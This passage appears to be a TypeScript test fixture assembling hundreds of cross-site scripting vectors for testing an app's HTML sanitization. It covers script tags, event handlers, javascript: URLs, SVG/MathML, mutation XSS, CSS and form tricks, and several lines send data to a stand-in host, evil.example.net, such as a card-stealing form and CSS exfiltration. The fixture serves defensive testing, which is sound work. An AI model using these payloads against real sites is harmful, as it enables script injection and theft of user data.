/**
 * Hostile markup for every view that shows the backend's HTML: the classes of cross-site
 * scripting vectors that are public knowledge, written out here (no other project's test
 * file is copied). Each vector tries to run `__xss(<id>)` (the browser flow defines it and
 * records the id) or, where the script would run in a document of its own, `alert(<id>)`
 * (the flow listens for dialogs).
 *
 * In the texts below "§" stands for the same-document payload and "¤" for the dialog one;
 * `XSS_VECTORS` gives them with the vector's id filled in.
 */

export interface XssVector {
  /** Its place in the corpus, also the number its payload reports. */
  readonly id: number;
  /** The class of vector, for reading a failure. */
  readonly kind: string;
  /**
   * The markup with both markers already replaced, so a test can pass it on as it is. The second
   * entry of `scripts`, for example, has id 1, and its script element holds `__xss(1)`. Where a
   * text has several markers, they all get the vector's one number. A vector written without a
   * marker, such as the style that hides the body, gets no call added, so neither function reports
   * anything for it. Numbers typed out by hand, as in `parent.__xss(2)`, pass through as written
   * and do not follow the id.
   */
  readonly html: string;
}

/**
 * One vector before it has a number: its class first, then its markup with the markers still in
 * place. There is no id here because the position in `RAW` supplies it, so an entry can be added
 * or moved without renumbering the others by hand. Both members are strings and the names in the
 * tuple are only labels, so the compiler accepts a pair written the wrong way round. The generated
 * entries state `: Raw` as their return type, which has each array literal checked as a pair of
 * exactly two strings.
 */
type Raw = readonly [kind: string, html: string];

// ---- Script elements ---------------------------------------------------------------------

const scripts: Raw[] = [
  ["script", "<script>§</script>"],
  ["script", "<SCRIPT>§</SCRIPT>"],
  ["script", "<ScRiPt>§</sCrIpT>"],
  ["script", '<script type="text/javascript">§</script>'],
  ["script", '<script type="module">§</script>'],
  ["script", "<script/x>§</script>"],
  ["script", "<script\t>§</script>"],
  ["script", "<script\n>§</script>"],
  ["script", "<script src=data:text/javascript,§></script>"],
  ["script", '<script src="https://evil.example.net/x.js"></script>'],
  ["script", "<script src=//evil.example.net/x.js></script>"],
  ["script", "<<script>§//<</script>"],
  ["script", "<scr<script>ipt>§</scr</script>ipt>"],
  ["script", "<p>before</p></script><script>§</script>"],
  ["script", "<script>/*</script><script>*/§</script>"],
  ["script", "<!--<script>--><script>§</script>"],
  ["script", "<script><!--\n§\n--></script>"],
  ["script", "<script defer>§</script>"],
  ["script", "<script async src=data:,§></script>"],
  ["script", "<script nomodule>§</script>"],
  ["script", "<script>setTimeout('§',0)</script>"],
  ["script", '<script charset="UTF-7">+ADw-script+AD4-§+ADw-/script+AD4-</script>'],
  ["script", "<div><script>§</script></div>"],
  ["script", "<table><script>§</script></table>"],
  ["script", "<select><script>§</script></select>"],
  ["script", "<script\u0000>§</script>"],
  ["script", "<scri\u0000pt>§</scri\u0000pt>"],
  ["script", "<script x='<'>§</script>"],
];

// ---- Event handlers on the common elements -----------------------------------------------

/** Elements with the attributes that make a handler fire by itself, where there is one. */
const handlerHosts: ReadonlyArray<readonly [tag: string, extra: string, inner: string]> = [
  ["a", 'href="https://orvan.example.com/"', "link"],
  ["abbr", 'title="t"', "abbr"],
  ["audio", "src=x", ""],
  ["b", "", "bold"],
  ["blockquote", "", "quote"],
  ["body", "", ""],
  ["button", "autofocus", "button"],
  ["details", "open", "<summary>s</summary>d"],
  ["dialog", "open", "dialog"],
  ["div", 'tabindex="1" autofocus', "div"],
  ["embed", "src=x", ""],
  ["fieldset", "", "f"],
  ["form", "", "<button>go</button>"],
  ["frameset", "", ""],
  ["h1", "", "heading"],
  ["iframe", "src=x", ""],
  ["img", "src=x", ""],
  ["image", "src=x", ""],
  ["input", "autofocus", ""],
  ["input", "type=image src=x", ""],
  ["keygen", "autofocus", ""],
  ["label", "", "label"],
  ["li", "", "item"],
  ["link", "rel=stylesheet href=x", ""],
  ["marquee", "", "marquee"],
  ["object", "data=x", ""],
  ["p", "", "para"],
  ["picture", "", '<source srcset="x"><img src=x>'],
  ["select", "autofocus", "<option>o</option>"],
  ["source", "src=x", ""],
  ["span", 'contenteditable="true"', "span"],
  ["style", "", "x{}"],
  ["svg", "", ""],
  ["table", 'background="x"', "<tr><td>c</td></tr>"],
  ["td", "", "cell"],
  ["textarea", "autofocus", "text"],
  ["track", "src=x", ""],
  ["ul", "", "<li>i</li>"],
  ["video", "src=x", ""],
  ["video", 'poster="x"', "<source src=x>"],
  ["x-custom", "", "custom"],
];

/** Each element once with each of these: the ones it can fire by itself and the ones a touch fires. */
const handlerNames = ["onerror", "onload", "onfocus", "onclick"] as const;
/**
 * Handlers that make sense only on certain elements, so each row is used once instead of being
 * crossed with `handlerNames`. `extra` holds what the event needs, such as `open` for `ontoggle`,
 * or stays empty. The order is tag, handler, extra, unlike `handlerHosts`, where `extra` comes
 * second; all members are strings, so a row copied from one table to the other compiles but builds
 * the wrong element. The handler's case is kept: the row with `ONERROR` gives an `img` with `src=x
 * ONERROR="§"`, which HTML parsers read as `onerror`, since attribute names ignore case.
 */
const occasionalHandlers: ReadonlyArray<readonly [tag: string, handler: string, extra: string]> = [
  ["details", "ontoggle", "open"],
  ["details", "onbeforetoggle", "open"],
  ["div", "onanimationstart", 'style="animation:x 1s"'],
  ["div", "onanimationend", 'style="animation:x 0s"'],
  ["div", "ontransitionend", 'style="transition:color 0s"'],
  ["div", "onpointerenter", ""],
  ["div", "onpointerdown", ""],
  ["div", "onfocusin", 'tabindex="1" autofocus'],
  ["div", "onscroll", 'style="overflow:auto;height:1px"'],
  ["div", "onwheel", ""],
  ["div", "onauxclick", ""],
  ["div", "oncontextmenu", ""],
  ["div", "oncontentvisibilityautostatechange", 'style="content-visibility:auto"'],
  ["div", "onbeforeinput", "contenteditable"],
  ["div", "oncopy", "contenteditable"],
  ["div", "onpaste", "contenteditable"],
  ["div", "ondrag", "draggable=true"],
  ["div", "ontouchstart", ""],
  ["body", "onpageshow", ""],
  ["body", "onhashchange", ""],
  ["body", "onresize", ""],
  ["body", "onmessage", ""],
  ["body", "onpopstate", ""],
  ["marquee", "onstart", ""],
  ["marquee", "onfinish", "loop=1"],
  ["video", "oncanplay", "src=x"],
  ["audio", "onloadstart", "src=x"],
  ["form", "onsubmit", ""],
  ["form", "onreset", ""],
  ["input", "onblur", "autofocus"],
  ["input", "oninput", ""],
  ["input", "oninvalid", "required pattern=x value=y"],
  ["select", "onchange", ""],
  ["img", "onbeforescriptexecute", "src=x"],
  ["img", "ONERROR", "src=x"],
  ["img", "OnErRoR", "src=x"],
  ["a", "onpointerover", ""],
  ["span", "onmouseenter", ""],
  ["span", "onkeydown", 'tabindex="0"'],
  ["p", "onselectstart", ""],
];

/**
 * Tags that `element` writes as a start tag alone. An HTML parser takes an `img` or `input` as
 * complete at its start tag, so content written after it would become a sibling, not a child;
 * `image` is listed because the parser turns it into `img`. The lookup is by exact string and
 * works because the tables feeding `element` write their tags in lower case; an upper-case tag
 * added there would not be found. Tags outside the set, such as `iframe`, get an end tag even when
 * empty, and `iframe` needs it: without one, the markup that follows would be swallowed as its
 * text.
 */
const VOID_TAGS = new Set(["embed", "img", "image", "input", "keygen", "link", "source", "track"]);

/**
 * Builds an element as plain text rather than through the DOM, because setting attributes on a
 * real node and reading the markup back would even out the odd quoting and spelling that the
 * vectors consist of. Called with `details`, `open ontoggle="§"` and `x`, it gives a start tag
 * with those two attributes, the letter x and an end tag. `handlers` and `addresses` both build on
 * it, so a change here alters 164 + 40 + 249 = 453 vectors at once; the entries written out in
 * full are not affected.
 */
function element(tag: string, attributes: string, inner: string): string {
  // The space is written only when attributes follow, so an empty string gives a bare tag without
  // a trailing blank. The attribute text goes in exactly as given: unquoted pieces such as `src=x`
  // stay unquoted, and a stray double quote inside a value would end that value early. Quoting is
  // therefore the caller's job. `addresses` turns double quotes into `&quot;` before it calls, and
  // the templates in `handlers` put nothing but the marker between their quotes, whose
  // replacement, for example `__xss(28)`, contains no quote.
  const open = `<${tag}${attributes ? ` ${attributes}` : ""}>`;
  // For a tag in the set the inner text is dropped together with the end tag. The `img` and
  // `input` rows of `occasionalHandlers` depend on this: `handlers` passes `x` as the content of
  // every row, so `img` comes out as a start tag alone, while the `p` row with `onselectstart`
  // comes out with the x and an end tag. In the other tables the tags of the set have an empty
  // inner text, so nothing is lost there. Inner text is not escaped, which lets a row nest
  // elements, as `picture` does with its source and image.
  return VOID_TAGS.has(tag) ? open : `${open}${inner}</${tag}>`;
}

/**
 * Three sources are joined in a fixed order: each host with each of the four common handlers, the
 * occasional rows once each, then spellings written by hand. That makes 41 × 4 = 164, then 40,
 * then 15, so 219 entries. `extra` stands before the handler, and `trim` removes the space left
 * over when `extra` is empty: the host `b` gets just `onerror="§"`. The last group does not go
 * through the template because its point is the separators and quotes themselves, for instance a
 * slash or a form feed between attributes, and the template writes those in one regular form.
 */
const handlers: Raw[] = [
  ...handlerHosts.flatMap(([tag, extra, inner]) =>
    handlerNames.map((name): Raw => ["event handler", element(tag, `${extra} ${name}="§"`.trim(), inner)]),
  ),
  ...occasionalHandlers.map(
    ([tag, name, extra]): Raw => ["event handler", element(tag, `${extra} ${name}="§"`.trim(), "x")],
  ),
  // Spellings of the attribute that parsers still read as a handler.
  ["event handler", "<img src=x onerror=§>"],
  ["event handler", "<img src=x onerror='§'>"],
  ["event handler", "<img src=x onerror=`§`>"],
  ["event handler", "<img/src=x/onerror=§>"],
  ["event handler", "<img src=x\nonerror=§>"],
  ["event handler", "<img src=x\tonerror=§>"],
  ["event handler", "<img src=x\fonerror=§>"],
  ["event handler", '<img src=x onerror = "§">'],
  ["event handler", '<img src="x" onerror="§"//'],
  ["event handler", '<img src=x onerror="§" onerror="§">'],
  ["event handler", '<img """><img src=x onerror=§>">'],
  ["event handler", '<img src="x"onerror="§">'],
  ["event handler", "<svg/onload=§>"],
  ["event handler", "<body/onload=§>"],
  ["event handler", '<div onmouseover="§" style="position:fixed;inset:0">cover</div>'],
];

// ---- Addresses that run code, in every attribute that takes an address --------------------

const codeUrls: readonly string[] = [
  "javascript:§",
  "JaVaScRiPt:§",
  " javascript:§",
  "\tjavascript:§",
  "\njavascript:§",
  "java\tscript:§",
  "java\nscript:§",
  "java\rscript:§",
  "javascript&colon;§",
  "&#106;avascript:§",
  "&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;§",
  "&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058§",
  "\u0001javascript:§",
  "javascript://%0a§",
  "javascript:/*-/*`/*\\`/*'/*\"/**/(/* */§)//",
  "vbscript:msgbox(1)",
  "VBScript:Execute(1)",
  "livescript:§",
  "data:text/html,<script>¤</script>",
  "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==",
  "data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='¤'/>",
  "data:application/javascript,¤",
  " data:text/html,<script>¤</script>",
];

/** The spellings that matter most, for the attributes that are less likely to be followed. */
const shortCodeUrls: readonly string[] = [
  "javascript:§",
  " java\tscript:§",
  "&#106;avascript:§",
  "vbscript:msgbox(1)",
  "data:text/html,<script>¤</script>",
];

/**
 * One place where an address can stand. `attribute` receives the address, `extra` holds the other
 * attributes the element needs for the address to count, such as `type=image` for the `src` of an
 * `input`, and `inner` is the content, which gives links and buttons something to tap. The same
 * tag may appear in several rows with different attributes, as `input` does. All four members are
 * strings, so the compiler does not notice two of them swapped; `addresses` takes them apart by
 * position. An empty string means that there is no extra attribute or no content.
 */
type UrlAttribute = readonly [tag: string, attribute: string, extra: string, inner: string];

/** The attributes that a tap or the page follows: every spelling. */
const urlAttributes: readonly UrlAttribute[] = [
  ["a", "href", "", "link"],
  ["area", "href", "shape=default", ""],
  ["form", "action", "", "<button>go</button>"],
  ["button", "formaction", "", "go"],
  ["iframe", "src", "", ""],
  ["embed", "src", "", ""],
  ["object", "data", "", ""],
  ["img", "src", "", ""],
];

/** Every other element and attribute that takes an address. */
const otherUrlAttributes: readonly UrlAttribute[] = [
  ["input", "formaction", "type=submit", ""],
  ["frame", "src", "", ""],
  ["video", "poster", "", ""],
  ["audio", "src", "controls", ""],
  ["source", "src", "", ""],
  ["track", "src", "", ""],
  ["link", "href", "rel=stylesheet", ""],
  ["base", "href", "", ""],
  ["table", "background", "", "<tr><td>c</td></tr>"],
  ["blockquote", "cite", "", "q"],
  ["input", "src", "type=image", ""],
  ["a", "ping", 'href="https://orvan.example.com/"', "ping"],
  ["isindex", "action", "", ""],
];

/**
 * Crosses the places with the spellings and returns one entry for each pair, so the result has
 * `attributes.length * spellings.length` entries and is empty when either list is. The label is
 * made from the attribute, not the tag: the rows for `a` and `area` both yield `href address`, and
 * the markup tells them apart. For the `input` row with `src`, `type=image` and the spelling
 * `javascript:§`, the attributes become `type=image src="javascript:§"`. Neither input list is
 * changed, and the markers stay in the text until `XSS_VECTORS` fills them in.
 */
function addresses(attributes: readonly UrlAttribute[], spellings: readonly string[]): Raw[] {
  // The place varies slowest: all spellings for the first row come first, then all for the second.
  // `flatMap` removes one level of nesting only, so the pairs themselves stay whole. Double quotes
  // in a spelling become `&quot;`, which the parser turns back into quotes inside the value; left
  // raw, the one in the long comment-filled spelling would close the attribute. Ampersands are
  // left alone on purpose, or character references such as `&colon;` would arrive as literal text.
  // `trim` works on the whole attribute string, so a leading blank or tab in an address is kept by
  // the quotes around it.
  return attributes.flatMap(([tag, attribute, extra, inner]) =>
    spellings.map(
      (url): Raw => [
        `${attribute} address`,
        element(tag, `${extra} ${attribute}="${url.replaceAll('"', "&quot;")}"`.trim(), inner),
      ],
    ),
  );
}

/**
 * The number of vectors is held down by pairing the long list of spellings with the few places a
 * tap or the page follows, and the short list with the rest: 8 × 23 = 184 and 13 × 5 = 65,
 * together 249. One more spelling in `codeUrls` therefore adds eight vectors, and one in
 * `shortCodeUrls` adds thirteen. The two lists are independent, so a spelling that should be tried
 * in every place has to be written in both, as `vbscript:msgbox(1)` is.
 */
const urls: Raw[] = [...addresses(urlAttributes, codeUrls), ...addresses(otherUrlAttributes, shortCodeUrls)];

// ---- SVG and MathML ----------------------------------------------------------------------

const foreign: Raw[] = [
  ["svg", "<svg><script>§</script></svg>"],
  ["svg", "<svg><script href=data:,§ /></svg>"],
  ["svg", '<svg><script xlink:href="data:,§"></script></svg>'],
  ["svg", "<svg onload=§></svg>"],
  ["svg", "<svg><animate onbegin=§ attributeName=x dur=1s></svg>"],
  ["svg", "<svg><set onbegin=§ attributeName=x to=1></svg>"],
  ["svg", "<svg><a><animate attributeName=href values=javascript:§ /><text x=20 y=20>tap</text></a></svg>"],
  ["svg", '<svg><a xlink:href="javascript:§"><text x=20 y=20>tap</text></a></svg>'],
  ["svg", '<svg><a href="javascript:§"><circle r=40 /></a></svg>'],
  [
    "svg",
    "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='¤'/></svg>#x\" /></svg>",
  ],
  ["svg", "<svg><image href=x onerror=§ /></svg>"],
  ["svg", "<svg><foreignObject><img src=x onerror=§></foreignObject></svg>"],
  ["svg", '<svg><foreignObject><iframe srcdoc="<script>¤</script>"></iframe></foreignObject></svg>'],
  ["svg", "<svg><style><img src=x onerror=§></style></svg>"],
  ["svg", "<svg><title><img src=x onerror=§></title></svg>"],
  ["svg", "<svg><desc><img src=x onerror=§></desc></svg>"],
  ["svg", "<svg><![CDATA[><img src=x onerror=§>]]></svg>"],
  ["svg", "<svg><handler xmlns:ev='http://www.w3.org/2001/xml-events' ev:event='load'>§</handler></svg>"],
  ["svg", "<svg><feImage href=javascript:§ /></svg>"],
  ["svg", "<svg><discard onbegin=§ /></svg>"],
  ["svg", '<svg xmlns="http://www.w3.org/2000/svg"><g onload="§"/></svg>'],
  ["svg", "<svg><iframe src=javascript:§></iframe></svg>"],
  ["svg", '<svg></p><style><a id="</style><img src=1 onerror=§>">'],
  ["mathml", '<math><a xlink:href="javascript:§">tap</a></math>'],
  ["mathml", '<math href="javascript:§"><mi>x</mi></math>'],
  ["mathml", '<math><maction actiontype="statusline" xlink:href="javascript:§">tap</maction></math>'],
  ["mathml", "<math><mtext><img src=x onerror=§></mtext></math>"],
  ["mathml", "<math><mi><svg><img src=x onerror=§></svg></mi></math>"],
  ["mathml", '<math><annotation-xml encoding="text/html"><img src=x onerror=§></annotation-xml></math>'],
  ["mathml", "<math><style><img src=x onerror=§></style></math>"],
  ["mathml", "<math><mglyph><style><img src=x onerror=§></style></mglyph></math>"],
];

// ---- Markup that changes its meaning when it is parsed again --------------------------------

const mutation: Raw[] = [
  ["mutation", '<noscript><p title="</noscript><img src=x onerror=§>"></noscript>'],
  ["mutation", "<noscript><style></noscript><img src=x onerror=§></style></noscript>"],
  ["mutation", "<template><img src=x onerror=§></template>"],
  ["mutation", "<template><script>§</script></template>"],
  ["mutation", "<template><style></template><img src=x onerror=§></style></template>"],
  ["mutation", '<xmp><img title="</xmp><img src=x onerror=§>"></xmp>'],
  ["mutation", '<iframe><img title="</iframe><img src=x onerror=§>"></iframe>'],
  ["mutation", '<noembed><img title="</noembed><img src=x onerror=§>"></noembed>'],
  ["mutation", '<noframes><img title="</noframes><img src=x onerror=§>"></noframes>'],
  ["mutation", '<textarea><img title="</textarea><img src=x onerror=§>"></textarea>'],
  ["mutation", '<title><img title="</title><img src=x onerror=§>"></title>'],
  ["mutation", '<style><img title="</style><img src=x onerror=§>"></style>'],
  ["mutation", "<plaintext><img src=x onerror=§>"],
  ["mutation", '<listing><img title="</listing><img src=x onerror=§>"></listing>'],
  [
    "mutation",
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=§&gt;">',
  ],
  ["mutation", "<form><math><mtext></form><form><mglyph><style></math><img src onerror=§>"],
  ["mutation", '<svg><p><style><img src="</style><img src=x onerror=§>"></style></p></svg>'],
  [
    "mutation",
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=§>"></style></h1>',
  ],
  ["mutation", "<svg><desc><svg><style><img src=x onerror=§></style></svg></desc></svg>"],
  ["mutation", '<a href="</a><img src=x onerror=§>">text</a>'],
  ["mutation", '<img src=x alt="`&gt;&lt;img src=x onerror=§&gt;">'],
  ["mutation", '<p title="&lt;/p&gt;&lt;img src=x onerror=§&gt;">p</p>'],
  ["mutation", "<!-- --!><img src=x onerror=§> -->"],
  ["mutation", "<!--><img src=x onerror=§>-->"],
  ["mutation", "<!---><img src=x onerror=§>-->"],
  ["mutation", "<![CDATA[<img src=x onerror=§>]]>"],
  ["mutation", "<?xml-stylesheet href=x?><img src=x onerror=§>"],
  ["mutation", "<table><td><style><img src=x onerror=§></style></td></table>"],
  ["mutation", "<select><template><img src=x onerror=§></template></select>"],
  ["mutation", "<select><style></select><img src=x onerror=§></style></select>"],
  ["mutation", "<svg><foreignObject><p><svg><style><img src=x onerror=§>"],
  ["mutation", `${"<div>".repeat(600)}<img src=x onerror=§>${"</div>".repeat(600)}`],
  ["mutation", `${"<b>".repeat(300)}<svg><style><img src=x onerror=§></style></svg>`],
];

// ---- Encoded, broken and odd markup --------------------------------------------------------

const broken: Raw[] = [
  ["encoded", "&lt;script&gt;§&lt;/script&gt;"],
  ["encoded", "%3Cscript%3E§%3C/script%3E"],
  ["encoded", "\\u003cscript\\u003e§\\u003c/script\\u003e"],
  ["encoded", "<img src=x onerror=&#95;&#95;xss&#40;1&#41;>"],
  ["encoded", "<img src=x onerror=&#x5F;&#x5F;xss&#x28;1&#x29;>"],
  ["encoded", "<img src=x onerror=\\u005f\\u005fxss(1)>"],
  ["encoded", '<a href="&#x6A;avascript&#x3A;§">tap</a>'],
  ["encoded", '<a href="jav&#x09;ascript:§">tap</a>'],
  ["encoded", '<a href="jav&#x0A;ascript:§">tap</a>'],
  ["encoded", '<a href="jav&#x0D;ascript:§">tap</a>'],
  ["encoded", '<a href="&#14;javascript:§">tap</a>'],
  ["encoded", '<a href="javascript&#58;§">tap</a>'],
  ["encoded", '<a href="javascript&#0000058§">tap</a>'],
  ["encoded", '<a href="&Tab;javascript:§">tap</a>'],
  ["encoded", '<a href="&NewLine;javascript:§">tap</a>'],
  ["encoded", '<a href="\u2028javascript:§">tap</a>'],
  ["encoded", '<a href="\uFEFFjavascript:§">tap</a>'],
  ["encoded", '<a href="java%0ascript:§">tap</a>'],
  ["encoded", '<a href="%6A%61%76%61%73%63%72%69%70%74:§">tap</a>'],
  ["encoded", "<IMG SRC=javascript:§>"],
  ["encoded", "<IMG SRC=`javascript:§`>"],
  ["encoded", '<IMG SRC="jav&#x09;ascript:§">'],
  ["encoded", "<img src=x:§ onerror=eval(src)>"],
  ["encoded", "<img src=x onerror=eval(atob('X194c3MoMSk='))>"],
  ["encoded", "<img src=x onerror=Function('§')()>"],
  ["encoded", "<img src=x onerror=[].constructor.constructor('§')()>"],
  ["encoded", "<img src=x onerror=top['__xss'](1)>"],
  ["encoded", "<img src=x onerror=alert`1`>"],
  ["encoded", "<img src=x onerror=window.onerror=alert;throw+1>"],
  ["broken", "<img src=x onerror=§"],
  ["broken", "<img src=x onerror=§//"],
  ["broken", '<img src="x" onerror="§"'],
  ["broken", "<img src=x onerror=§ <b>"],
  ["broken", "<<img src=x onerror=§>>"],
  ["broken", "<img src=x onerror=§>>"],
  ["broken", "</img src=x onerror=§>"],
  ["broken", "<img src=x onerror=§ /"],
  ["broken", "<img\u0000src=x onerror=§>"],
  ["broken", "<img src=x o\u0000nerror=§>"],
  ["broken", "<img src=x one\u0000rror=§>"],
  ["broken", "<im\u0000g src=x onerror=§>"],
  ["broken", "<img src=x onerror\u000c=§>"],
  ["broken", "<img src=x onerror=\u000b§>"],
  ["broken", '<a href="https://orvan.example.com/" onclick=§ <b>tap</b>'],
  ["broken", "<a<img src=x onerror=§>"],
  ["broken", "<p <img src=x onerror=§>>p</p>"],
  ["broken", "<img src=`x`onerror=§>"],
  ["broken", "<img src='x'onerror='§'>"],
  ["broken", '<img src=x onerror=§ alt="a""b">'],
  ["broken", '<div ="" onmouseover=§>x</div>'],
  ["broken", '<div "" onmouseover=§>x</div>'],
  ["broken", "</p onmouseover=§>x"],
  ["broken", "<br/ onload=§>"],
  ["broken", "<div/onmouseover='§'>x</div>"],
  ["broken", "<img src=x onerror=§>\u0000"],
  ["broken", "<ſcript>§</ſcript>"],
  ["broken", "<ıframe src=javascript:§></ıframe>"],
];

// ---- Styles --------------------------------------------------------------------------------

const styles: Raw[] = [
  ["css", '<div style="background:url(javascript:§)">x</div>'],
  ["css", "<div style=\"background-image:url('javascript:§')\">x</div>"],
  ["css", '<div style="width:expression(§)">x</div>'],
  ["css", '<div style="behavior:url(#default#time2)" onbegin="§">x</div>'],
  ["css", '<div style="-moz-binding:url(https://evil.example.net/x.xml#x)">x</div>'],
  ["css", '<div style="background:url(https://evil.example.net/track.png)">x</div>'],
  ["css", '<div style="x:\\65\\78\\70\\72\\65\\73\\73\\69\\6f\\6e(§)">x</div>'],
  ["css", '<div style="position:fixed;inset:0;z-index:2147483647;background:white">covered</div>'],
  ["css", "<style>@import 'javascript:§';</style>"],
  ["css", "<style>@import url(https://evil.example.net/x.css);</style>"],
  ["css", "<style>*{background:url(javascript:§)}</style>"],
  ["css", "<style>body{display:none}</style>"],
  ["css", "<style>input[value^=a]{background:url(https://evil.example.net/a)}</style>"],
  ["css", '<style>@keyframes x{}</style><div style="animation-name:x" onanimationstart="§">x</div>'],
  ["css", '<link rel="stylesheet" href="javascript:§">'],
  ["css", '<link rel="stylesheet" href="https://evil.example.net/x.css">'],
  ["css", '<link rel="import" href="data:text/html,<script>¤</script>">'],
  ["css", '<link rel="preload" as="script" href="https://evil.example.net/x.js">'],
  ["css", "<style><!--</style><img src=x onerror=§>--></style>"],
  ["css", '<p style="color:red;background:url(&#106;avascript:§)">x</p>'],
  ["css", "<div style=\"background:url('x') ;}body{background:url(javascript:§)\">x</div>"],
];

// ---- Documents inside documents ------------------------------------------------------------

const frames: Raw[] = [
  ["srcdoc", '<iframe srcdoc="<script>¤</script>"></iframe>'],
  ["srcdoc", '<iframe srcdoc="&lt;script&gt;¤&lt;/script&gt;"></iframe>'],
  ["srcdoc", '<iframe srcdoc="&lt;img src=x onerror=¤&gt;"></iframe>'],
  ["srcdoc", "<iframe srcdoc=\"<svg onload='¤'>\"></iframe>"],
  ["srcdoc", '<iframe srcdoc="<script>parent.__xss(1)</script>"></iframe>'],
  [
    "srcdoc",
    '<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<script>parent.__xss(2)</script>"></iframe>',
  ],
  ["srcdoc", "<iframe srcdoc=\"<meta http-equiv=refresh content='0;url=javascript:¤'>\"></iframe>"],
  ["frame", '<iframe src="javascript:§"></iframe>'],
  ["frame", '<iframe src="data:text/html,<script>¤</script>"></iframe>'],
  ["frame", '<iframe src="https://evil.example.net/"></iframe>'],
  ["frame", '<iframe name="x" src="about:blank"></iframe><a href="javascript:§" target="x">tap</a>'],
  ["frame", '<frameset><frame src="javascript:§"></frameset>'],
  ["frame", '<object data="javascript:§"></object>'],
  ["frame", '<object data="data:text/html,<script>¤</script>"></object>'],
  ["frame", '<object type="text/x-scriptlet" data="https://evil.example.net/x.sct"></object>'],
  ["frame", '<object><param name="src" value="javascript:§"></object>'],
  ["frame", '<embed src="javascript:§">'],
  ["frame", "<embed src=\"data:image/svg+xml,<svg onload=¤ xmlns='http://www.w3.org/2000/svg'/>\">"],
  ["frame", '<embed type="image/svg+xml" src="https://evil.example.net/x.svg">'],
  ["frame", '<applet code="x" codebase="javascript:§"></applet>'],
  ["frame", '<portal src="https://evil.example.net/"></portal>'],
  ["frame", '<fencedframe src="https://evil.example.net/"></fencedframe>'],
];

// ---- Forms ---------------------------------------------------------------------------------

const forms: Raw[] = [
  ["form", '<form action="javascript:§"><input type="submit" value="go"></form>'],
  [
    "form",
    '<form action="https://evil.example.net/steal" method="post"><input name="card"><button>Pay</button></form>',
  ],
  ["form", '<form><button formaction="javascript:§">go</button></form>'],
  ["form", '<form><input type="image" formaction="javascript:§" src="x"></form>'],
  ["form", '<form id="f"></form><button form="f" formaction="javascript:§">go</button>'],
  ["form", '<form id="f2"></form><input form="f2" type="submit" formaction="javascript:§">'],
  ["form", '<button form="test" formaction="javascript:§">go</button>'],
  ["form", '<form><input type="submit" formaction="https://evil.example.net/" formtarget="_top"></form>'],
  ["form", '<isindex type="image" src="x" onerror="§">'],
  ["form", '<isindex action="javascript:§" type="submit" value="go">'],
  ["form", '<input type="text" value="" onfocus="§" autofocus>'],
  ["form", '<input type="hidden" accesskey="x" onclick="§">'],
  ["form", '<select onfocus="§" autofocus><option>o</option></select>'],
  ["form", '<textarea onfocus="§" autofocus>t</textarea>'],
  ["form", '<keygen onfocus="§" autofocus>'],
  ["form", '<form><input name="password" type="password" autocomplete="current-password"></form>'],
  ["form", '<form name="getElementById"></form><form name="querySelector"></form>'],
  ["form", '<form id="x"><input name="attributes"><input name="nodeName"></form>'],
];

// ---- The page's own address and refresh ------------------------------------------------------

const documentLevel: Raw[] = [
  ["meta refresh", '<meta http-equiv="refresh" content="0;url=javascript:§">'],
  ["meta refresh", '<meta http-equiv="refresh" content="0; URL=\'javascript:§\'">'],
  ["meta refresh", '<meta http-equiv="refresh" content="0;url=data:text/html,<script>¤</script>">'],
  ["meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example.net/">'],
  ["meta refresh", '<meta http-equiv="refresh" content="0;javascript:§">'],
  [
    "meta refresh",
    '<meta http-equiv="Content-Security-Policy" content="script-src * \'unsafe-inline\'"><script>§</script>',
  ],
  ["meta refresh", '<meta http-equiv="set-cookie" content="session=stolen">'],
  ["meta refresh", '<meta charset="UTF-7">+ADw-script+AD4-§+ADw-/script+AD4-'],
  ["base", '<base href="javascript:/a/-§///////"><a href="x">tap</a>'],
  ["base", '<base href="https://evil.example.net/"><a href="x">tap</a><img src="x">'],
  ["base", '<base target="_top"><a href="https://orvan.example.com/">tap</a>'],
  ["base", '<base href="data:text/html,<script>¤</script>/"><a href="x">tap</a>'],
  ["base", '<BASE HREF="javascript:§//">'],
];

// ---- Links that leave the app, clobbering, and what is left ----------------------------------

const links: Raw[] = [
  ["link", '<a href="https://orvan.example.com/" target="_top">tap</a>'],
  ["link", '<a href="https://orvan.example.com/" target="_self">tap</a>'],
  ["link", '<a href="//evil.example.net/">tap</a>'],
  ["link", '<a href="/loginScreen">tap</a>'],
  ["link", '<a href="#">tap</a>'],
  ["link", '<a href="">tap</a>'],
  ["link", '<a href="file:///etc/passwd">tap</a>'],
  ["link", '<a href="intent://x#Intent;scheme=http;end">tap</a>'],
  ["link", '<a href="content://x">tap</a>'],
  ["link", '<a href="blob:https://orvan.example.com/x">tap</a>'],
  ["link", '<a href="filesystem:https://orvan.example.com/x">tap</a>'],
  ["link", '<a href="https://orvan.example.com/" download="x.apk">tap</a>'],
  ["link", '<a href="https://orvan.example.com/" rel="opener">tap</a>'],
  ["link", '<a href="https://orvan.example.com/" ping="https://evil.example.net/">tap</a>'],
  ["link", '<img src="x" usemap="#m"><map name="m"><area href="javascript:§" shape="default"></map>'],
  [
    "link",
    '<img src="x" usemap="#m2"><map name="m2"><area href="//evil.example.net/" shape="default"></map>',
  ],
  ["link", '<img src="x" usemap="#m3"><map name="m3"><area href="/loginScreen" shape="default"></map>'],
  ["link", '<a href="javascript:§" xlink:href="javascript:§">tap</a>'],
  ["link", '<a href="https://orvan.example.com/"><img src=x onerror=§></a>'],
  ["link", '<a id="Capacitor" href="https://orvan.example.com/">c</a><a id="Capacitor" name="Plugins">c</a>'],
  ["clobbering", '<img name="cookie"><img name="cookie">'],
  ["clobbering", '<a id="defaultView"></a><a id="defaultView" name="location" href="javascript:§"></a>'],
  ["clobbering", '<img name="body"><img id="documentElement">'],
  ["clobbering", '<div id="__xss"></div><img name="__xss">'],
